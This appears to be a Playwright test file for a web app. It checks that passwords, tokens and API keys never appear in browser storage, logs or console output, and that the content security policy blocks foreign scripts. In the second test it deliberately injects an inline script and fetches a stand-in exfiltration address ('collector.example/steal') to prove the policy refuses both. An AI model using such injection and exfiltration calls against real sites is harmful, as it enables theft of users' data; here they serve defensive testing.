import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { Writable } from 'node:stream';
import type { Page } from '@playwright/test';
import { buildServer } from '../server/app';
import { DEMO_PASSWORD, FEED_ACCESS_TOKEN, SERVICES_API_KEY } from '../server/data/demo';
import { CONTRACTS, DEMO_USER } from './support/demo';
import { alert, openApp, screen, stored } from './support/app';
import { Simulator, expect, test as base } from './support/fixtures';
import { REGISTRATION_PASSWORD, registration, signInForm } from './support/journeys';
import { openFromMenu } from './support/screens';

/** A simulator of its own for this file, with its request log on and kept. */
const test = base.extend<object, { logged: { sim: Simulator; lines: string[] } }>({
  logged: [
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      // Filled by the server's log stream for as long as the worker lives and not emptied between
      // tests, so it may also hold lines from a test that ran earlier.
      const lines: string[] = [];
      const dataDir = mkdtempSync(join(tmpdir(), 'solvaro-secrets-'));
      const server = await buildServer({
        dataDir,
        wwwDir: 'www',
        logger: true,
        logStream: new Writable({
          // `done` has to be called for each chunk: until then the stream holds back the following
          // writes and later log text would be missing from `lines`.
          write(chunk, _encoding, done) {
            lines.push(String(chunk));
            done();
          },
        }),
      });
      // Port 0 lets the system pick a free port, so parallel workers do not collide; the number
      // actually given is read back from the server below.
      await server.listen({ port: 0, host: '127.0.0.1' });
      const address = server.server.address();
      // `address()` gives an object for a TCP listener, but its type also allows a string or null,
      // hence the narrowing.
      const port = typeof address === 'object' && address ? address.port : 0;
      // `use` returns when the worker has finished with the fixture, so what follows is teardown:
      // the server is closed first, and its data directory is removed after that.
      await use({ sim: new Simulator(`http://127.0.0.1:${port}`), lines });
      await server.close();
      rmSync(dataDir, { recursive: true, force: true });
    },
    { scope: 'worker' },
  ],
  // Overrides Playwright's own option, so relative addresses opened by a page resolve to this
  // simulator and its recorded log.
  baseURL: async ({ logged }, use) => use(logged.sim.url),
});

/** Each secret as it may be written: as typed, percent-encoded, inside JSON text. */
const forms = (secret: string) => [
  secret,
  encodeURIComponent(secret),
  JSON.stringify(secret).slice(1, -1),
];

/** Everything the browser keeps for the app: both storages, IndexedDB, caches, cookies. */
async function keptInBrowser(page: Page): Promise<string> {
  const kept = await page.evaluate(async () => {
    const dump: Record<string, unknown> = {
      local: { ...localStorage },
      session: { ...sessionStorage },
    };
    for (const info of await indexedDB.databases()) {
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        // Opening without a version number takes the database at its present version, so reading
        // it triggers no upgrade.
        const open = indexedDB.open(info.name!);
        open.onsuccess = () => resolve(open.result);
        open.onerror = () => reject(open.error);
      });
      for (const store of Array.from(db.objectStoreNames)) {
        // Database and store name both go into the key, so stores with the same name in two
        // databases do not overwrite each other. `getAll` returns the stored values, not their
        // keys.
        dump[`idb:${info.name}:${store}`] = await new Promise((resolve) => {
          const all = db.transaction(store).objectStore(store).getAll();
          all.onsuccess = () => resolve(all.result);
        });
      }
      // A connection left open could block a later upgrade or deletion of the database by the app.
      db.close();
    }
    for (const name of await caches.keys()) {
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        // The request address is part of the key, so a secret carried in a query string is found
        // as well as one in the cached body.
        dump[`cache:${name}:${request.url}`] = await (await cache.match(request))?.text();
      }
    }
    return dump;
  });
  const cookies = await page.context().cookies();
  // Serialising puts a backslash before quotes and backslashes, so a value such as `a"b` appears
  // as `a\"b`, which is the third spelling that `forms` returns.
  return JSON.stringify({ kept, cookies });
}

/** The addresses of the page's resource timings, which any script of the page can read. */
const timedAddresses = (page: Page) =>
  page.evaluate(() =>
    performance
      .getEntriesByType('resource')
      .map((entry) => entry.name)
      .join('\n'),
  );

test('after registration, sign-in and sign-out the passwords are kept and logged nowhere; the token and key are never logged', async ({
  page,
  logged,
}) => {
  test.slow();
  const consoleLines: string[] = [];
  page.on('console', (message) => consoleLines.push(message.text()));
  page.on('pageerror', (error) => consoleLines.push(error.message));
  await logged.sim.reset();

  await openApp(page);
  await registration(page);
  await expect(alert(page)).toContainText('Veuillez valider votre inscription');
  await alert(page).getByRole('button').click();
  const afterRegistration = await timedAddresses(page);

  await signInForm(page);
  await alert(page).getByRole('button').click();
  const afterSignIn = await timedAddresses(page);
  await screen(page).locator('.choice').nth(1).click();
  await screen(page).getByRole('button', { name: 'Déconnecter' }).click();
  await expect.poll(() => stored(page, 'currentUser')).toBeNull();

  // The news and the map: the requests that carry the feed token and the services key.
  await openFromMenu(page, 'ActualitesPage');
  await expect(screen(page).locator('.post').first()).toBeVisible();
  await openFromMenu(page, 'Reseau');
  await expect(screen(page).locator('app-place-row').first()).toBeVisible();

  const browser = await keptInBrowser(page);
  const timed = [afterRegistration, afterSignIn, await timedAddresses(page)];
  // The page still times its other requests: only the ones that held a password went.
  expect(timed[1]).toContain('get-usr-by-id');
  expect(timed[2]).toContain('/feed');
  const pages = await Promise.all(
    ['/outbox', '/__sim/outbox', '/__sim/calls'].map(async (path) =>
      (await fetch(logged.sim.url + path, { headers: { 'x-sim-control': '1' } })).text(),
    ),
  );
  const logs = logged.lines.join('');
  // The run did reach the log, the outbox and the call log.
  expect(logs).toContain('verifier-mot-passe');
  expect(pages[0]).toContain('Confirmation création compte');

  for (const password of [DEMO_PASSWORD, REGISTRATION_PASSWORD]) {
    for (const form of forms(password)) {
      expect(browser, 'kept in the browser').not.toContain(form);
      for (const addresses of timed)
        expect(addresses, "in the page's resource timings").not.toContain(form);
      expect(consoleLines.join('\n'), 'written to the console').not.toContain(form);
      expect(logs, "in the simulator's log").not.toContain(form);
      for (const text of pages) expect(text, "on the simulator's pages").not.toContain(form);
    }
  }
  for (const secret of [FEED_ACCESS_TOKEN, SERVICES_API_KEY]) {
    expect(consoleLines.join('\n')).not.toContain(secret);
    expect(logs).not.toContain(secret);
  }
});

test('the page policy lets the app work and refuses script and hosts of anyone else', async ({
  page,
  context,
}) => {
  test.slow();
  // An init script runs in each new document before the page's own scripts, so violations during
  // loading are recorded. A full reload starts again with an empty list.
  await page.addInitScript(() => {
    const refused: string[] = [];
    Object.assign(window, { refused });
    document.addEventListener('securitypolicyviolation', (event) =>
      refused.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  const refused = () => page.evaluate(() => (window as unknown as { refused: string[] }).refused);
  // The wait is set up together with the navigation; started afterwards, it could miss the
  // response for `/`.
  const [response] = await Promise.all([
    page.waitForResponse((r) => new URL(r.url()).pathname === '/'),
    openApp(page, { user: DEMO_USER, contracts: [...CONTRACTS] }),
  ]);
  // Stops at the hash prefix, so the check does not depend on the content of the script that is
  // hashed.
  expect(response.headers()['content-security-policy']).toContain("script-src 'self' 'sha256-");

  // Screens that reach every kind of host: web services, the feed, the player, the map and its
  // routes, the chart and the statement.
  await context.grantPermissions(['geolocation']);
  await context.setGeolocation({ latitude: 31.65, longitude: -8.03 });
  // The entries are functions, so nothing starts until the loop awaits it; ready-made promises
  // would drive the same page at the same time.
  for (const open of [
    () => openFromMenu(page, 'Factures'),
    async () => {
      await openFromMenu(page, 'Conso');
      await screen(page).locator('ion-button.show-chart').click();
      await expect(page.locator('ion-modal canvas').first()).toBeVisible();
      await page.goBack();
    },
    async () => {
      await openFromMenu(page, 'ActualitesPage');
      await screen(page).locator('ion-segment-button[value=videos]').click();
      await screen(page).locator('.video').first().click();
      await expect(screen(page).locator('iframe')).toBeVisible();
    },
    async () => {
      await openFromMenu(page, 'Reseau');
      await expect(screen(page).locator('.leaflet-tile-loaded').first()).toBeVisible();
      await screen(page).locator('.places.agences app-place-row').nth(1).click();
      await screen(page).locator('.pin').click();
      await expect(screen(page).locator('path.route-line')).toHaveCount(1);
    },
  ]) {
    await open();
  }
  // Has to come before the deliberate violations, since the list only grows and the last check
  // expects exactly two entries.
  expect(await refused()).toEqual([]);

  // Script slipped into the page does not run, and nothing reaches another host.
  const attempt = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.slipped = true';
    document.head.append(script);
    // Both outcomes become a boolean. A fetch also rejects when a host cannot be reached, so this
    // result alone does not show that the policy acted; the recorded violation does.
    const reached = await fetch('https://collector.example/steal').then(
      () => true,
      () => false,
    );
    return { ran: 'slipped' in window, reached };
  });
  expect(attempt).toEqual({ ran: false, reached: false });
  // Violation events arrive asynchronously, hence the polling. The order follows the attempts,
  // script first and fetch second, and the browser reports an inline script element under
  // `script-src-elem`.
  await expect
    .poll(refused)
    .toEqual(['script-src-elem inline', 'connect-src https://collector.example/steal']);
});
